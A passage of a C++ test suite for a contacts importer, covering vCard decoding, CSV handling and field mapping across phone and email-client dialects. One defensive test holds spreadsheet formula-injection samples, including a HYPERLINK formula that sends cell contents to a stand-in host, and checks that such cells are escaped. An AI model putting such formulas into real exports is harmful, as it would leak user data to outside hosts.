// Contact files: the vCard codec, the field map both ways and CSV, on fixtures in the dialects of phones and mail
// programs (written by make_fixtures.py).
#include "../store/StoreFixture.h"
#include "support/QtPrinters.h"

#include "contacts/ContactFiles.h"
#include "contacts/ContactMap.h"
#include "contacts/VCard.h"
#include "excel/ExcelExport.h"
#include "excel/ExcelImport.h"
#include "store/PersonStore.h"
#include "tree/TreeStore.h"

#include <QFile>
#include <QStringEncoder>
#include <QTemporaryDir>
#include <gtest/gtest.h>

#include <atomic>
#include <map>

using namespace yw;

namespace
{

const QDate Today(2026, 12, 14);

QString u(const char *text)
{
    return QString::fromUtf8(text);
}

QByteArray fixture(const char *name)
{
    QFile f(QStringLiteral(CONTACTS_DATA "/") + QString::fromUtf8(name));
    EXPECT_TRUE(f.open(QIODevice::ReadOnly)) << name;
    return f.readAll();
}

// A row as one map: the fields plus name, gender, birthday and the exact flag.
std::map<QString, QString> flat(const excelimport::ImportRow &r)
{
    std::map<QString, QString> m = {{u("姓名"), r.name}, {u("性别"), r.gender}};
    if (!r.birthday.isEmpty()) {
        m[u("出生日")] = r.birthday;
        m[u("生日准确")] = r.birthdayExact ? u("是") : u("否");
    }
    for (const auto &[f, v] : r.fields)
        m[f] = v;
    return m;
}

std::string show(const std::map<QString, QString> &m)
{
    std::string out;
    for (const auto &[k, v] : m)
        out += k.toStdString() + "=" + v.toStdString() + "\n";
    return out;
}

using Fields = std::map<QString, QString>;

Fields fields(std::initializer_list<std::pair<const char *, const char *>> list)
{
    Fields m;
    for (const auto &[k, v] : list)
        m[u(k)] = u(v);
    return m;
}

// ---- the codec ----

TEST(VCardCodec, UnfoldsEscapesAndParameters)
{
    const QByteArray text = "BEGIN:VCARD\r\nVERSION:3.0\r\nFN:A\r\nNOTE:one\\, two\\;\r\n  three\\nfour\\\\\r\n"
                            "item1.TEL;type=\"CELL,voice\";PREF=1:123\r\nEND:VCARD\r\n";
    const vcard::ReadResult r = vcard::read(text);
    ASSERT_EQ(r.cards.size(), 1u);
    EXPECT_EQ(r.broken, 0);
    const vcard::Card &card = r.cards[0];
    EXPECT_EQ(card.version, u("3.0"));
    EXPECT_EQ(card.first(u("NOTE"))->text(), u("one, two; three\nfour\\"));
    const vcard::Property *tel = card.first(u("TEL"));
    EXPECT_EQ(tel->group, u("item1"));
    EXPECT_EQ(tel->types, (QStringList{u("cell"), u("voice")}));
    EXPECT_EQ(tel->params, QStringList{u("PREF=1")});
    vcard::Property n;
    n.name = u("N");
    n.value = u("a\\;b;c\\,d;;");
    EXPECT_EQ(n.components(), (QStringList{u("a;b"), u("c,d"), u(""), u("")}));
}

// Lines are folded at 75 octets, never inside a UTF-8 character, and read back whole.
TEST(VCardCodec, FoldsAtSeventyFiveOctets)
{
    const QString note = u("长").repeated(100) + u("abc") + u("é").repeated(50);
    const QByteArray line = (u("NOTE:") + vcard::escaped(note + u("\n;,"))).toUtf8();
    const QByteArray folded = vcard::foldedLine(line);
    for (const QByteArray &l : folded.split('\n')) {
        const QByteArray physical = l.endsWith('\r') ? l.chopped(1) : l;
        EXPECT_LE(physical.size(), 75);
        EXPECT_TRUE(QString::fromUtf8(physical).toUtf8() == physical) << "a character was cut";
    }
    const auto r = vcard::read("BEGIN:VCARD\r\n" + folded + "END:VCARD\r\n");
    ASSERT_EQ(r.cards.size(), 1u);
    EXPECT_EQ(r.cards[0].first(u("NOTE"))->text(), note + u("\n;,"));
}

TEST(VCardCodec, FileEncodings)
{
    const QString text = u("BEGIN:VCARD\nFN:张三\nEND:VCARD\n");
    QStringEncoder gb("GB18030");
    for (const QByteArray &bytes : {text.toUtf8(), QByteArray("\xEF\xBB\xBF") + text.toUtf8(), QByteArray(gb(text))}) {
        const auto r = vcard::read(bytes);
        ASSERT_EQ(r.cards.size(), 1u);
        EXPECT_EQ(r.cards[0].first(u("FN"))->text(), u("张三"));
    }
    // Quoted-printable in a Chinese charset.
    QByteArray gbName = QByteArray(gb(u("李四"))).toHex().toUpper();
    QByteArray qp;
    for (int i = 0; i < gbName.size(); i += 2)
        qp += "=" + gbName.mid(i, 2);
    // With the charset named, without it (old phones), and with the soft break written as a folded line.
    for (const QByteArray &line :
         {"FN;CHARSET=GB2312;ENCODING=QUOTED-PRINTABLE:" + qp, "FN;ENCODING=QUOTED-PRINTABLE:" + qp,
          "FN;ENCODING=QUOTED-PRINTABLE:" + qp.left(6) + "=\r\n " + qp.mid(6)}) {
        const auto r = vcard::read("BEGIN:VCARD\r\n" + line + "\r\nEND:VCARD\r\n");
        ASSERT_EQ(r.cards.size(), 1u);
        EXPECT_EQ(r.cards[0].first(u("FN"))->text(), u("李四")) << line.constData();
        EXPECT_EQ(r.broken, 0);
    }
}

// Damaged files are read as far as they are sound: a missing END keeps what came before the next card, a broken
// quoted-printable sequence is kept as it stands, an oversized line is dropped with its property; the import says
// how many cards it took and skipped.
TEST(VCardCodec, MalformedCardsAreReadAsFarAsTheyAreSound)
{
    QByteArray text = "BEGIN:VCARD\r\nVERSION:2.1\r\nFN:甲\r\nTEL;CELL:1\r\n" // no END
                      "BEGIN:VCARD\r\nVERSION:2.1\r\n"
                      "FN;CHARSET=UTF-8;ENCODING=QUOTED-PRINTABLE:=E4=B9=99=ZZ=E4=B9\r\n" // broken sequence
                      "TEL;CELL:2\r\nEND:VCARD\r\n"
                      "BEGIN:VCARD\r\nNOTE:no name here\r\nEND:VCARD\r\n" // no name: skipped
                      "garbage outside any card\r\n"
                      "BEGIN:VCARD\r\nFN:丙\r\nthis line has no colon\r\nPHOTO;ENCODING=b:";
    text += QByteArray(vcard::MaxLineBytes + 10, 'A');
    text += "\r\nTEL:3\r\nEND:VCARD\r\n"
            "BEGIN:VCARD\r\nFN:丁\r\nPHOTO;ENCODING=b:!!notbase64!!\r\n"; // file ends inside the card
    const vcard::ReadResult read = vcard::read(text);
    ASSERT_EQ(read.cards.size(), 5u);
    EXPECT_EQ(read.broken, 4);
    EXPECT_TRUE(read.cards[2].properties.size() == 1u);
    EXPECT_EQ(read.cards[3].first(u("PHOTO")), nullptr);

    const excelimport::ImportSheet sheet = contacts::readVCards(text);
    ASSERT_EQ(sheet.rows.size(), 4u);
    EXPECT_EQ(sheet.skipped, 1);
    EXPECT_EQ(contacts::importedText(sheet, {4, 0, 0, 0}), u("新增4人、更新0人、跳过0人。\n文件中另有1项没有导入。"));
    EXPECT_EQ(flat(sheet.rows[0]), fields({{"姓名", "甲"}, {"性别", "未知"}, {"个人电话", "1"}}));
    EXPECT_TRUE(sheet.rows[1].name.startsWith(u("乙=ZZ"))) << sheet.rows[1].name.toStdString();
    EXPECT_EQ(flat(sheet.rows[2]), fields({{"姓名", "丙"}, {"性别", "未知"}, {"个人电话", "3"}}));
    EXPECT_EQ(sheet.rows[3].name, u("丁"));
    EXPECT_TRUE(sheet.rows[3].portrait.isEmpty());

    EXPECT_EQ(contacts::readVCards("no cards at all").status, excelimport::ImportSheet::Status::NoNameHeader);
}

// ---- the field map: every dialect ----

struct Expected {
    const char *file;
    std::vector<Fields> people;
    int skipped = 0;
    std::vector<const char *> portraits = {}; // fixture files, one per person ("" for none)
    const char *notes = "";                   // what the message after the import adds
};

void checkDialect(const Expected &c)
{
    {
        SCOPED_TRACE(c.file);
        contacts::ReadReport report;
        const excelimport::ImportSheet sheet =
            contacts::readContactFile(fixture(c.file), QString::fromUtf8(c.file), Today, &report);
        ASSERT_EQ(sheet.status, excelimport::ImportSheet::Status::Ready);
        ASSERT_EQ(sheet.rows.size(), c.people.size());
        EXPECT_EQ(sheet.skipped, c.skipped);
        for (size_t i = 0; i < c.people.size(); ++i) {
            const Fields got = flat(sheet.rows[i]);
            EXPECT_EQ(got, c.people[i]) << show(got);
            const char *portrait = i < c.portraits.size() ? c.portraits[i] : "";
            EXPECT_EQ(sheet.rows[i].portrait, *portrait ? fixture(portrait) : QByteArray()) << i;
        }
        EXPECT_EQ(report.notes.join(u'\n'), u(c.notes));
    }
}

void checkDialects(const std::vector<Expected> &cases)
{
    for (const Expected &c : cases)
        checkDialect(c);
}

TEST(ContactMap, EveryDialectDeliversEveryMappedField)
{
    const std::vector<Expected> cases = {
        {"android_21.vcf",
         {fields({{"姓名", "张三丰"},
                  {"性别", "未知"},
                  {"出生日", "1980年5月3日"},
                  {"生日准确", "是"},
                  {"个人电话", "138-0013-8000"},
                  {"个人电话2", "139-0000-0001"},
                  {"家庭电话", "010-12345678"},
                  {"单位电话", "010-87654321"},
                  {"个人电邮", "zhangsan@example.com"},
                  {"单位电邮", "zs@corp.example.com"},
                  {"家庭住址", "中国北京市朝阳区幸福路一号院三号楼二单元五零一室"},
                  {"家址邮编", "100020"},
                  {"单位名称", "武当山太极拳研究会"},
                  {"部门", "教学部"},
                  {"职位", "掌门"},
                  {"昵称", "小张"},
                  {"一般备注", "太极拳的创始人，喜欢在山上练功，每天早上五点起床，从不间断。\n"
                               "电话：137-0000-0002\n电话（work,fax）：010-87654322"}}),
          fields({{"姓名", "John Smith"}, {"性别", "未知"}, {"个人电话", "+1 555 0100"}})},
         0,
         {"android_photo.png", ""}},
        {"ios_30.vcf",
         {fields({{"姓名", "王小明"},
                  {"性别", "未知"},
                  {"出生日", "1604年3月7日"},
                  {"生日准确", "否"},
                  {"昵称", "明明"},
                  {"单位名称", "某某科技有限公司"},
                  {"部门", "研发部"},
                  {"职位", "工程师"},
                  {"职业", "软件开发"},
                  {"个人电邮", "xm@example.com"},
                  {"单位电邮", "wang.xm@corp.example.com"},
                  {"个人电话", "+86 138 0000 0000"},
                  {"家庭电话", "010-6000 0001"},
                  {"单位电话", "010-6000 0000"},
                  {"工作地址", "中国北京市海淀区中关村大街1号"},
                  {"单位邮编", "100080"},
                  {"个人主页", "https://example.com/xm"},
                  {"单位主页", "https://corp.example.com"},
                  {"QQ号", "12345678"},
                  {"微信号", "wxid_abc"},
                  {"一般备注", "第一行\n第二行, 带逗号; 还有分号。这一行很长，足以让写入的程序把它折成几行，"
                               "续行以一个空格开头。"}})}},
        {"card_40.vcf",
         {fields({{"姓名", "李四"},
                  {"性别", "女"},
                  {"出生日", "1990年1月2日"},
                  {"生日准确", "是"},
                  {"个人电话", "+86-139-0000-0002"},
                  {"单位电邮", "lisi@corp.example.com"},
                  {"QQ号", "87654321"},
                  {"职业", "教师"},
                  {"一般备注", "分组：朋友,同学"}})},
         0,
         {"v40_photo.png"}},
        {"google.csv",
         {fields({{"姓名", "赵六"},
                  {"性别", "女"},
                  {"出生日", "1985年11月30日"},
                  {"生日准确", "是"},
                  {"昵称", "小六"},
                  {"一般备注", "第一行\r\n第二行，有“引号”和\"双引号\""},
                  {"个人电邮", "zl@example.com"},
                  {"个人电邮2", "zl2@example.com"},
                  {"单位电邮", "zhao@corp.example.com"},
                  {"个人电话", "13600000006"},
                  {"单位电话", "021-5555 0006"},
                  {"家庭住址", "上海市浦东新区世纪大道100号"},
                  {"家址邮编", "200120"},
                  {"单位名称", "上海某某贸易公司"},
                  {"职位", "销售经理"},
                  {"部门", "华东区"},
                  {"个人主页", "https://blog.example.com/zl"},
                  {"QQ号", "66666666"}}),
          fields({{"姓名", "钱五"},
                  {"性别", "未知"},
                  {"出生日", "1604年7月15日"},
                  {"生日准确", "否"},
                  {"个人电话", "13500000005"}})}},
        {"outlook.csv",
         {fields({{"姓名", "孙七"},
                  {"性别", "未知"},
                  {"出生日", "1975年6月15日"},
                  {"生日准确", "是"},
                  {"昵称", "老孙"},
                  {"个人电邮", "sun7@example.com"},
                  {"个人电话", "13300000007"},
                  {"家庭电话", "020-1111 2222"},
                  {"单位电话", "020-3333 4444"},
                  {"单位名称", "广州某某公司"},
                  {"部门", "财务部"},
                  {"职位", "会计"},
                  {"家庭住址", "中国广东省广州市天河路1号"},
                  {"家址邮编", "510000"},
                  {"工作地址", "广州市珠江新城2号"},
                  {"单位邮编", "510620"},
                  {"一般备注", "爱喝茶\n称谓：先生"},
                  {"个人主页", "http://sun.example.com"}}),
          fields({{"姓名", "Mary Brown"},
                  {"性别", "未知"},
                  {"个人电邮", "mary@example.com"},
                  {"个人电话", "+1 555 0199"},
                  {"一般备注", "称谓：Ms."}})}},
        {"gb18030.csv",
         {fields({{"姓名", "周八"},
                  {"性别", "男"},
                  {"出生日", "1970年1月8日"},
                  {"生日准确", "是"},
                  {"个人电话", "13200000008"},
                  {"单位名称", "长城电器厂"},
                  {"一般备注", "老朋友"}}),
          fields({{"姓名", "吴九"},
                  {"性别", "女"},
                  {"出生日", "1995年9月9日"},
                  {"生日准确", "是"},
                  {"个人电话", "13100000009"},
                  {"一般备注", "两行\r\n备注"}})}},
    };
    checkDialects(cases);
}

// Files of other writers, each in its own dialect: every value arrives, in its field or on a note line, and what
// could not be read is said.
TEST(ContactMap, OtherProgramsFilesComeInWhole)
{
    const std::vector<Expected> cases = {
        // Apple's Address Book: UTF-16 big endian without a byte-order mark.
        {"apple_utf16be.vcf",
         {fields({{"姓名", "陈美玲"},
                  {"性别", "未知"},
                  {"单位名称", "某某设计工作室"},
                  {"个人电话", "+86 139 1234 5678"},
                  {"个人电邮", "ml@example.com"},
                  {"一般备注", "苹果通讯录的名片"}})}},
        // Excel's "Unicode 文本": UTF-16 little endian with a mark, tab separated.
        {"excel_unicode.txt",
         {fields({{"姓名", "郑十"},
                  {"性别", "未知"},
                  {"个人电话", "13900000010"},
                  {"单位名称", "某某书店"},
                  {"一般备注", "常去买书"}})}},
        // iOS 6: CR CR LF, a folded photo and a folded note read whole.
        {"ios6_crcrlf.vcf",
         {fields({{"姓名", "蒋小华"},
                  {"性别", "未知"},
                  {"个人电话", "138 0000 0014"},
                  {"一般备注", "这是一段很长的备注，记录了我们认识的经过：二零一二年在杭州的一次会议上相识，"
                               "之后一起爬过黄山，也一起学过摄影。这是一段很长的备注，记录了我们认识的经过："
                               "二零一二年在杭州的一次会议上相识，之后一起爬过黄山，也一起学过摄影。"}})},
         0,
         {"ios6_photo.png"}},
        // Shift_JIS raw and in quoted-printable; "表" holds the byte of a backslash.
        {"docomo_sjis.vcf",
         {fields({{"姓名", "山田太郎"},
                  {"性别", "未知"},
                  {"个人电话", "090-1234-5678"},
                  {"家庭住址", "東京都港区表参道1-2-3"},
                  {"家址邮编", "107-0061"},
                  {"一般备注", "表計算ソフトの担当"}})}},
        // Big5; a charset nobody knows is named in the message, and nothing of it is stored.
        {"big5_21.vcf",
         {fields({{"姓名", "王小明"},
                  {"性别", "未知"},
                  {"个人电话", "0912-345-678"},
                  {"家庭住址", "台北市信義路五段7號"},
                  {"家址邮编", "110"}}),
          fields({{"姓名", "Lin"}, {"性别", "未知"}})},
         0,
         {},
         "第2张名片（Lin）中有按字符集“X-NO-SUCH-CHARSET”读不出的文字，这些文字没有导入。"},
        // A BlackBerry photo with one "=" too many.
        {"blackberry.vcf",
         {fields({{"姓名", "褚十三"}, {"性别", "未知"}, {"个人电话", "13600000013"}})},
         0,
         {"blackberry_photo.png"}},
        {"thunderbird.csv",
         {fields({{"姓名", "冯十一"},
                  {"性别", "未知"},
                  {"昵称", "小冯"},
                  {"个人电邮", "feng11@example.com"},
                  {"个人电邮2", "feng.alt@example.com"},
                  {"单位电话", "0755-8888 0001"},
                  {"家庭电话", "0755-6666 0002"},
                  {"个人电话", "13800000011"},
                  {"家庭住址", "中国广东省深圳市南山区科技园A座101"},
                  {"家址邮编", "518057"},
                  {"工作地址", "中国广东省深圳市深南大道1号楼"},
                  {"单位邮编", "518000"},
                  {"职位", "产品经理"},
                  {"部门", "产品部"},
                  {"单位名称", "深圳某某网络公司"},
                  {"单位主页", "https://work.example.com"},
                  {"个人主页", "https://home.example.com"},
                  {"出生日", "1988年7月15日"},
                  {"生日准确", "是"},
                  {"一般备注", "喜欢跑步\n即时通讯：fengscreen\n电话（Fax Number）：0755-8888 0009\n"
                               "电话（Pager Number）：95555\nCustom 1：自定义一"}}),
          fields({{"姓名", "Anna Lee"},
                  {"性别", "未知"},
                  {"个人电邮", "anna@example.com"},
                  {"家庭住址", "12 Park Road, Flat 3, Leeds, UK"},
                  {"家址邮编", "LS1 1AA"},
                  {"出生日", "1604年3月9日"},
                  {"生日准确", "否"}})}},
        {"outlook_fax.csv",
         {fields({{"姓名", "卫十二"},
                  {"性别", "未知"},
                  {"个人电话", "13700000012"},
                  {"一般备注", "电话（Business Fax）：010-5555 0001\n电话（Home Fax）：010-5555 0002\n"
                               "电话（Pager）：96666\n分组：朋友;同事"}})}},
    };
    checkDialects(cases);
}

// Both readers take UTF-16 in either byte order, with or without a byte-order mark.
TEST(ContactMap, Utf16InEveryForm)
{
    const QString card = u("BEGIN:VCARD\r\nVERSION:3.0\r\nFN:韩梅梅\r\nTEL:1\r\nEND:VCARD\r\n");
    const QString table = u("姓名\t手机\r\n韩梅梅\t1\r\n");
    for (const bool bigEndian : {false, true})
        for (const bool mark : {false, true})
            for (const auto &[name, text] : {std::pair{"a.vcf", card}, std::pair{"a.csv", table}}) {
                SCOPED_TRACE(std::string(name) + (bigEndian ? " BE" : " LE") + (mark ? " with mark" : ""));
                QStringEncoder encoder(bigEndian ? QStringConverter::Utf16BE : QStringConverter::Utf16LE,
                                       mark ? QStringConverter::Flag::WriteBom : QStringConverter::Flag::Default);
                const QByteArray bytes = encoder(text);
                const auto sheet = contacts::readContactFile(bytes, u(name), Today);
                ASSERT_EQ(sheet.rows.size(), 1u);
                EXPECT_EQ(flat(sheet.rows[0]), fields({{"姓名", "韩梅梅"}, {"性别", "未知"}, {"个人电话", "1"}}));
            }
}

TEST(ContactMap, SeparatorsNeverArrive)
{
    const QByteArray card = u("BEGIN:VCARD\nFN:张■三\nNOTE:备◎注⊙\nX-FOO:甲□乙◇\nEND:VCARD\n").toUtf8();
    const auto sheet = contacts::readVCards(card);
    ASSERT_EQ(sheet.rows.size(), 1u);
    EXPECT_EQ(flat(sheet.rows[0]), fields({{"姓名", "张三"}, {"性别", "未知"}, {"一般备注", "备注\nX-FOO：甲乙"}}));
    const auto csv = contacts::readCsv(u("姓名,备注,Mobile Phone\n李■四,x◎y,1⊙2\n").toUtf8(), Today);
    ASSERT_EQ(csv.rows.size(), 1u);
    EXPECT_EQ(flat(csv.rows[0]), fields({{"姓名", "李四"}, {"性别", "未知"}, {"一般备注", "xy"}, {"个人电话", "12"}}));
}

// A text longer than its field holds: the field keeps what fits, the note the whole, so nothing is lost.
TEST(ContactMap, LongTextsAreKeptWhole)
{
    const QString address = u("北京市").repeated(20);
    const QString phone = u("1").repeated(40);
    const auto sheet = contacts::readVCards(
        (u("BEGIN:VCARD\nFN:张三\nADR;TYPE=HOME:;;") + address + u("\nTEL;CELL:") + phone + u("\nEND:VCARD\n"))
            .toUtf8());
    ASSERT_EQ(sheet.rows.size(), 1u);
    const Fields got = flat(sheet.rows[0]);
    EXPECT_EQ(got.at(u("一般备注")), u("地址：") + address + u("\n电话：") + phone);
    EXPECT_EQ(got.at(u("家庭住址")), address);
    EXPECT_EQ(got.at(u("个人电话")), phone);
}

TEST(Csv, QuotedFieldsSeparatorsAndTheWrittenForm)
{
    const auto rows = contacts::parseCsv(u("a,\"b,c\",\"d\"\"e\"\r\n\r\n\"x\ny\",,z\n"));
    ASSERT_EQ(rows.size(), 2u);
    EXPECT_EQ(rows[0], (QStringList{u("a"), u("b,c"), u("d\"e")}));
    EXPECT_EQ(rows[1], (QStringList{u("x\ny"), u(""), u("z")}));
    EXPECT_EQ(contacts::parseCsv(u("a\tb\tc,d\n1\t2\t3,4"))[1], (QStringList{u("1"), u("2"), u("3,4")}));

    const QByteArray written =
        contacts::csvOf({u("姓名"), u("备注")}, {{u("张三"), u("甲,乙\n\"丙\"")}, {u(" x"), u("")}});
    EXPECT_TRUE(written.startsWith("\xEF\xBB\xBF"));
    EXPECT_EQ(written.mid(3), u("姓名,备注\r\n张三,\"甲,乙\n\"\"丙\"\"\"\r\n\" x\",\r\n").toUtf8());
    EXPECT_EQ(contacts::parseCsv(QString::fromUtf8(written))[1], (QStringList{u("张三"), u("甲,乙\n\"丙\"")}));
    EXPECT_EQ(contacts::readCsv("Phone,Street\n1,2\n", Today).status, excelimport::ImportSheet::Status::NoNameHeader);
}

// A cell a spreadsheet would evaluate is written so that it shows as text; numbers and phone numbers stay as they
// are; reading the file back gives every value as it was.
TEST(Csv, FormulasAreWrittenAsText)
{
    struct Case {
        const char *value;
        const char *written; // the cell in the file
    };
    const Case cases[] = {
        {"=HYPERLINK(\"http://evil.example/?\"&A1,\"点我\")",
         "\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"点我\"\")\""},
        {"+1+1", "\"'+1+1\""},
        {"-2+3", "\"'-2+3\""},
        {"@SUM(A1)", "\"'@SUM(A1)\""},
        {"\t=1", "\"'\t=1\""},
        {"\r=1", "\"'\r=1\""},
        {"'=1", "\"''=1\""}, // an apostrophe of the user's own survives the way back
        {"-5", "-5"},
        {"+3.25", "+3.25"},
        {"+86 138 0013 8000", "+86 138 0013 8000"},
        {"+1 (555) 010-0199", "+1 (555) 010-0199"},
        {"'x", "'x"},
        {"a=b", "a=b"},
        {"", ""},
    };
    std::vector<QStringList> rows;
    for (const Case &c : cases)
        rows.push_back({u("张三"), u(c.value)});
    const QByteArray file = contacts::csvOf({u("姓名"), u("备注")}, rows);
    const std::vector<QStringList> parsed = contacts::parseCsv(QString::fromUtf8(file));
    QByteArray expected = "\xEF\xBB\xBF" + u("姓名,备注\r\n").toUtf8();
    for (const Case &c : cases)
        expected += u("张三,").toUtf8() + c.written + "\r\n";
    EXPECT_EQ(file, expected);
    const auto back = contacts::readCsv(file, Today);
    ASSERT_EQ(back.rows.size(), std::size(cases));
    for (size_t i = 0; i < std::size(cases); ++i)
        EXPECT_EQ(flat(back.rows[i])[u("一般备注")], u(cases[i].value).trimmed()) << cases[i].value;
}

// Our own CSV reads back whatever its cells hold: a tab in the header (which once made the reader split at tabs), zero
// characters beside the byte-order mark (once taken for UTF-16), a second byte-order mark.
TEST(Csv, OwnFilesReadBackWhateverTheyHold)
{
    const std::vector<QStringList> cases = {
        {u("a\tb\tc"), u("x")},
        {QString(8, QChar(0)), u("y")},
        {QString(QChar(0xFEFF)) + u("z"), u("w")},
    };
    for (const QStringList &header : cases) {
        SCOPED_TRACE(header.join(QChar(u'|')).toStdString());
        const std::vector<QStringList> rows = {{u("张三"), u("甲\t乙")}};
        const std::vector<QStringList> back = contacts::parseCsv(vcard::decodeFile(contacts::csvOf(header, rows)));
        ASSERT_EQ(back.size(), 2u);
        EXPECT_EQ(back[0].size(), 2);
        EXPECT_EQ(back[1], rows[0]);
    }
    // A UTF-16 text keeps a second byte-order mark as text.
    EXPECT_EQ(vcard::decodeFile(QByteArray("\xFF\xFE"
                                           "a\0"
                                           "\xFF\xFE",
                                           6)),
              u("a") + QChar(0xFEFF));
}

// A raw value naming its charset is read in it when the file is not UTF-8; in a UTF-8 file it is UTF-8, whatever
// its label says.
TEST(VCardCodec, RawValuesInTheirCharset)
{
    const std::pair<QByteArray, const char *> cases[] = {
        {"FN;CHARSET=ISO-8859-1:Zo\xEB", "Zoë"},
        {"FN;CHARSET=ISO-8859-1:Zo\xC3\xAB", "Zoë"},
        {"FN;CHARSET=KOI8-R:\xE9\xD7\xC1\xCE", "Иван"},
    };
    for (const auto &[line, name] : cases) {
        const auto r = vcard::read("BEGIN:VCARD\r\nVERSION:2.1\r\n" + line + "\r\nEND:VCARD\r\n");
        ASSERT_EQ(r.cards.size(), 1u);
        EXPECT_EQ(r.cards[0].first(u("FN"))->text(), u(name)) << line.constData();
    }
}

// A web page given as a data: URI stays text; only pictures, logos, sounds and keys take data: URIs as bytes.
TEST(VCardCodec, DataUrisAreBinaryOnlyForBinaryProperties)
{
    const auto r = vcard::read("BEGIN:VCARD\r\nFN:A\r\nURL:data:text/plain;base64,QUJD\r\n"
                               "PHOTO:data:image/png;base64,QUJD\r\nEND:VCARD\r\n");
    ASSERT_EQ(r.cards.size(), 1u);
    EXPECT_EQ(r.cards[0].first(u("URL"))->text(), u("data:text/plain;base64,QUJD"));
    EXPECT_EQ(r.cards[0].first(u("PHOTO"))->binary, QByteArray("ABC"));
}

// A quote that opens a field and is never closed (or is closed only by the quote of a later field) swallowed the
// rows after it into one note; now it is read as a plain character and its line is named.
TEST(Csv, StrayQuoteIsReadAsTextAndNamed)
{
    const QString note = u("第2行的引号没有配对，已把它当作普通字符读入，请核对这一行。");
    for (const char *last : {"王五,\"引号\"\"内\"\r\n", "王五,引号\r\n"}) {
        SCOPED_TRACE(last);
        const QByteArray file = u("姓名,备注\r\n张三,\"5寸照片\r\n李四,\"两行\r\n的备注\"\r\n").toUtf8() + last;
        contacts::ReadReport report;
        const auto sheet = contacts::readCsv(file, Today, &report);
        ASSERT_EQ(sheet.rows.size(), 3u);
        EXPECT_EQ(flat(sheet.rows[0])[u("一般备注")], u("\"5寸照片"));
        EXPECT_EQ(flat(sheet.rows[1]), fields({{"姓名", "李四"}, {"性别", "未知"}, {"一般备注", "两行\r\n的备注"}}));
        EXPECT_EQ(sheet.rows[2].name, u("王五"));
        EXPECT_EQ(report.notes, QStringList{note});
        EXPECT_EQ(contacts::importedText(sheet, {3, 0, 0, 0}, report), u("新增3人、更新0人、跳过0人。\n") + note);
    }
}

// A file larger than the limit is refused before it is read, with a message naming the limit.
TEST(ContactFiles, FilesPastTheLimitAreRefused)
{
    QTemporaryDir dir;
    const QString path = dir.filePath(u("巨大.vcf"));
    {
        QFile f(path);
        ASSERT_TRUE(f.open(QIODevice::WriteOnly));
        ASSERT_TRUE(f.write("BEGIN:VCARD\r\nFN:A\r\nEND:VCARD\r\n") > 0);
        ASSERT_TRUE(f.resize(contacts::MaxFileBytes + 1)); // sparse: no time, no disk
    }
    contacts::ReadReport report;
    const auto sheet = contacts::readContactPath(path, Today, &report);
    EXPECT_TRUE(sheet.rows.empty());
    EXPECT_NE(sheet.status, excelimport::ImportSheet::Status::Ready);
    EXPECT_TRUE(report.refusal.contains(u("100 MB"))) << report.refusal.toStdString();
    EXPECT_TRUE(report.refusal.contains(u("巨大.vcf")));

    // At the limit and below, the file is read.
    QFile f(path);
    ASSERT_TRUE(f.open(QIODevice::ReadWrite));
    ASSERT_TRUE(f.resize(64));
    f.close();
    contacts::ReadReport fine;
    EXPECT_EQ(contacts::readContactPath(path, Today, &fine).rows.size(), 1u);
    EXPECT_TRUE(fine.refusal.isEmpty());
}

// A reading whose cancel flag is set stops and gives nothing.
TEST(ContactFiles, CancelledReadingGivesNothing)
{
    QByteArray cards, table = "Name,Mobile Phone\r\n";
    for (int i = 0; i < 2000; ++i) {
        cards += "BEGIN:VCARD\r\nFN:P" + QByteArray::number(i) + "\r\nEND:VCARD\r\n";
        table += "P" + QByteArray::number(i) + ",1\r\n";
    }
    std::atomic<bool> cancel = false;
    ASSERT_EQ(contacts::readVCards(cards, nullptr, &cancel).rows.size(), 2000u);
    ASSERT_EQ(contacts::readCsv(table, Today, nullptr, &cancel).rows.size(), 2000u);
    cancel = true;
    const vcard::ReadResult read = vcard::read(cards, &cancel);
    EXPECT_TRUE(read.cancelled);
    EXPECT_TRUE(read.cards.empty());
    EXPECT_TRUE(contacts::readVCards(cards, nullptr, &cancel).rows.empty());
    EXPECT_TRUE(contacts::readCsv(table, Today, nullptr, &cancel).rows.empty());
    EXPECT_TRUE(contacts::parseCsv(QString::fromUtf8(table), nullptr, &cancel).empty());
}

// Line ends of every writer, with folded lines: LF, CRLF, CR CR LF (iOS 6) and a lone CR.
TEST(VCardCodec, EveryLineEndFoldsAlike)
{
    const QByteArray photo = QByteArray(300, '\x7F');
    const QByteArray b64 = photo.toBase64();
    for (const QByteArray &end : {QByteArray("\n"), QByteArray("\r\n"), QByteArray("\r\r\n"), QByteArray("\r")}) {
        SCOPED_TRACE(end.toHex().toStdString());
        QByteArray text =
            "BEGIN:VCARD" + end + "FN:A" + end + "NOTE:first" + end + " second" + end + "PHOTO;ENCODING=b:";
        for (qsizetype i = 0; i < b64.size(); i += 60)
            text += (i ? " " : "") + b64.mid(i, 60) + end;
        text += "END:VCARD" + end;
        const vcard::ReadResult r = vcard::read(text);
        ASSERT_EQ(r.cards.size(), 1u);
        EXPECT_EQ(r.broken, 0);
        EXPECT_EQ(r.cards[0].first(u("NOTE"))->text(), u("firstsecond"));
        EXPECT_EQ(r.cards[0].first(u("PHOTO"))->binary, photo);
    }
}

// ---- round trips through the store ----

class RoundTrip : public StoreFixture
{
protected:
    void SetUp() override
    {
        createOpen(ShareMode::Exclusive);
        TreeStore tree(store);
        ASSERT_TRUE(tree.addRecord(1, u("我"), u("男"), 1));
    }

    std::vector<int> write(const std::vector<excelimport::ImportRow> &rows)
    {
        const auto result = excelimport::writeRows(store, rows, 1);
        EXPECT_TRUE(result.ok) << result.error.toStdString();
        std::vector<int> numbers;
        for (const auto &p : result.people)
            numbers.push_back(p.number);
        return numbers;
    }
};

// vCard → records → vCard → rows: every mapped field, the portrait and the exact flag come back.
TEST_F(RoundTrip, CardsThroughTheStore)
{
    for (const char *file : {"android_21.vcf", "ios_30.vcf", "card_40.vcf"}) {
        SCOPED_TRACE(file);
        const auto first = contacts::readVCards(fixture(file));
        const std::vector<int> numbers = write(first.rows);
        const QByteArray cards = contacts::cardsOf(store, numbers);
        for (const QByteArray &line : cards.split('\n'))
            EXPECT_LE(line.size(), 76);
        EXPECT_TRUE(cards.contains("VERSION:3.0\r\n"));
        const auto again = contacts::readVCards(cards);
        ASSERT_EQ(again.rows.size(), first.rows.size());
        for (size_t i = 0; i < first.rows.size(); ++i) {
            EXPECT_EQ(flat(again.rows[i]), flat(first.rows[i])) << show(flat(again.rows[i]));
            EXPECT_EQ(again.rows[i].portrait, first.rows[i].portrait);
        }
        // The year-less birthday leaves the year out again.
        if (QByteArray(file) == "ios_30.vcf") {
